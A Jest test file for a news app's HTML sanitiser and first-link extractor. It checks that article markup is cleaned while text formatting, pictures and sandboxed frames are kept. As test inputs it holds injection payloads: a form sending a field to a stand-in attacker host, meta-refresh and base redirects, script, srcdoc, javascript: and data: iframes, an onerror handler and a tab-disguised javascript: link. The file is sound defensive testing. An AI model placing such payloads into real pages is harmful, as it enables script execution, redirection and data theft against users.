/*
 * Pins down what an article's HTML may still contain once `trustedBody` has cleaned it, and which
 * address `firstLink` takes from the result. Most cases parse the cleaned string back into
 * elements through `tree` and query those, so they don't depend on how the string is written out.
 * The tables go from removed elements through kept markup and frames to links and input that is no
 * string.
 */
import { FRAME_FEATURES, FRAME_SANDBOX, firstLink, trustedBody } from './article-body';

/** The sanitised body as a tree, to look at what stayed. */
function tree(html: string): HTMLElement {
  // The box is never attached to the document, and scripts inserted through `innerHTML` don't run,
  // so a failing case can't execute its script element.
  const box = document.createElement('div');
  box.innerHTML = trustedBody(html);
  return box;
}

describe('article body', () => {
  it.each([
    [
      'a form that would send a typed field away',
      '<form action="https://evil.example/c"><input name="q" value="x"><button>Ir</button></form>',
    ],
    ['a submit input outside a form', '<input type="submit" formaction="https://evil.example/">'],
    ['a button with a form address', '<button formaction="https://evil.example/">Ir</button>'],
    ['a list box and a text area', '<select><option>a</option></select><textarea>b</textarea>'],
    [
      'an image map',
      '<img usemap="#m" src="https://cdn.example/a.png"><map name="m"><area shape="default" href="https://evil.example/"></map>',
    ],
    ['a style sheet', '<style>ion-tab-bar { background: lime !important }</style><p>texto</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/s.css">'],
    ['a base address', '<base href="https://evil.example/">'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['a script', '<script>window.__ran = 1</script>'],
    [
      'an inline vector picture with a link',
      '<svg><a href="https://evil.example/"><text>x</text></a></svg>',
    ],
    [
      'an object and an embed',
      '<object data="https://evil.example/x"></object><embed src="x.swf">',
    ],
  ])('drops %s', (_name, html) => {
    const body = tree(html);
    // One selector serves all rows, so a row also fails if cleaning leaves an inner control
    // behind, such as the `input` of a removed form.
    expect(
      body.querySelector(
        'form, input, button, select, textarea, map, area, style, link, base, meta',
      ),
    ).toBeNull();
    expect(body.querySelector('script, svg, object, embed')).toBeNull();
    // This address occurs in the first row alone, as the form's `action`; it must not survive on
    // some other element or as text.
    expect(body.innerHTML).not.toContain('evil.example/c');
  });

  it('keeps text markup, inline styles, pictures and frames', () => {
    const body = tree(
      '<h2>Título</h2><p style="color: rgb(255, 0, 0)"><strong>forte</strong> <em>ênfase</em></p>' +
        '<ul><li>um</li></ul><blockquote>citação</blockquote><table><tr><td>1</td></tr></table>' +
        '<figure><picture><source srcset="https://cdn.example/a.webp"><img src="https://cdn.example/a.jpg" alt="a"></picture><figcaption>legenda</figcaption></figure>' +
        '<iframe src="https://video.example/embed/1" width="100%" height="242" frameborder="0" allowfullscreen></iframe>' +
        '<a href="https://www.zemlari.com.br/noticias/um">um</a>',
    );
    // Compared as an exact string: the inline style has to come through unchanged, not merely be
    // present.
    expect(body.querySelector('p')!.getAttribute('style')).toBe('color: rgb(255, 0, 0)');
    for (const tag of [
      'h2',
      'strong',
      'em',
      'li',
      'blockquote',
      'td',
      'picture',
      'source',
      'img',
      'figcaption',
      'a',
    ]) {
      // The second argument names the missing tag in the failure message, which the loop would
      // otherwise hide.
      expect(body.querySelector(tag), tag).not.toBeNull();
    }
    const frame = body.querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('https://video.example/embed/1');
    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
  });

  // Each row gives the frame's markup and the `allow` value expected afterwards, where null means
  // that no attribute is there. In the third row `'self'` and `*` are cut off, `payment` is
  // dropped and `Autoplay` becomes lower case, while the order stays.
  it.each([
    [
      'no sandbox and every feature',
      '<iframe src="https://v.example/e" allow="camera; microphone; geolocation; autoplay; fullscreen"></iframe>',
      'autoplay; fullscreen',
    ],
    [
      'a sandbox that lets it move the page',
      '<iframe src="https://v.example/e" sandbox="allow-top-navigation allow-scripts allow-forms allow-modals"></iframe>',
      null,
    ],
    [
      'allowlists of its own',
      '<iframe src="https://v.example/e" allow="encrypted-media \'self\'; picture-in-picture *; payment; Autoplay"></iframe>',
      'encrypted-media; picture-in-picture; autoplay',
    ],
  ])('a frame with %s gets the fixed sandbox and at most the four features', (_n, html, allow) => {
    const frame = tree(html).querySelector('iframe')!;
    // The article's own `sandbox` value is replaced, not merged: the second row asks for
    // `allow-top-navigation` and still ends with the constant.
    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    // Since the attribute equals `FRAME_SANDBOX`, this guards the constant itself: adding
    // `allow-forms` to it would pass the line above and fail here.
    expect(frame.getAttribute('sandbox')).not.toMatch(/top-navigation|allow-forms|allow-modals/);
    expect(frame.getAttribute('allow')).toBe(allow);
    // Splitting an empty string gives one empty entry, so `filter(Boolean)` is what lets the row
    // without `allow` run the loop zero times.
    for (const feature of (frame.getAttribute('allow') ?? '').split('; ').filter(Boolean)) {
      expect(FRAME_FEATURES).toContain(feature);
    }
  });

  // The rows cover addresses that run in or resolve to the app's own origin, besides data
  // addresses and a missing `src`. `/app/home-tab` counts because a relative address is resolved
  // against the page.
  it.each([
    ['an inline document', '<iframe srcdoc="<script>parent.__ran = 1</script>"></iframe>'],
    ['a script address', '<iframe src="javascript:parent.__ran = 1"></iframe>'],
    ['a data address', '<iframe src="data:text/html,<script>parent.__ran=1</script>"></iframe>'],
    ['a relative address, the app itself', '<iframe src="/app/home-tab"></iframe>'],
    ['the app’s own origin', `<iframe src="${location.origin}/"></iframe>`],
    ['no address', '<iframe></iframe>'],
  ])('a frame with %s is dropped: with its sandbox it would be the app', (_n, html) => {
    expect(tree(html).querySelector('iframe')).toBeNull();
  });

  it.each([
    ['a handler attribute', '<img src="data:," onerror="window.__ran = 1">', 'img', 'onerror'],
    ['an id the page uses', '<div id="myMenu">x</div>', 'div', null],
  ])('a body with %s cannot reach the page', (_n, html, tag, attribute) => {
    // The element itself has to survive: if cleaning removed it, the query would give null and the
    // next line would throw.
    const element = tree(html).querySelector(tag)!;
    // Null in the last column selects the id check, which accepts a removed id as well as a
    // rewritten one.
    if (attribute) expect(element.hasAttribute(attribute)).toBe(false);
    else expect(element.id).not.toBe('myMenu');
  });

  // Only the first link counts: with `noticias/2` in front, the valid second address is not used
  // instead. `&amp;` comes back as a plain `&`, and `&#x09;` decodes to a tab, which URL parsing
  // strips, so that row is really a `javascript:` address.
  it.each([
    [
      'the first web link',
      '<a href="https://a.example/1">1</a><a href="https://b.example/2">2</a>',
      'https://a.example/1',
    ],
    [
      'a query string whole',
      '<a href="https://a.example/?x=1&amp;y=2">1</a>',
      'https://a.example/?x=1&y=2',
    ],
    [
      'nothing when the first is relative',
      '<a href="noticias/2">1</a><a href="https://b.example/">2</a>',
      null,
    ],
    ['nothing for a disguised script', '<a href="jav&#x09;ascript:alert(1)">1</a>', null],
    ['nothing for a mail address', '<a href="mailto:a@b.example">1</a>', null],
    ['nothing without links', '<p>texto</p>', null],
  ])('a tap opens %s', (_n, html, expected) => {
    expect(firstLink(trustedBody(html))).toBe(expected);
  });

  // Values that are not strings must give an empty body instead of being turned into text such as
  // "undefined" or "[object Object]".
  it.each([null, undefined, 42, { html: '<p>x</p>' }])(
    'a body that is %j shows nothing',
    (html) => {
      expect(trustedBody(html)).toBe('');
    },
  );
});
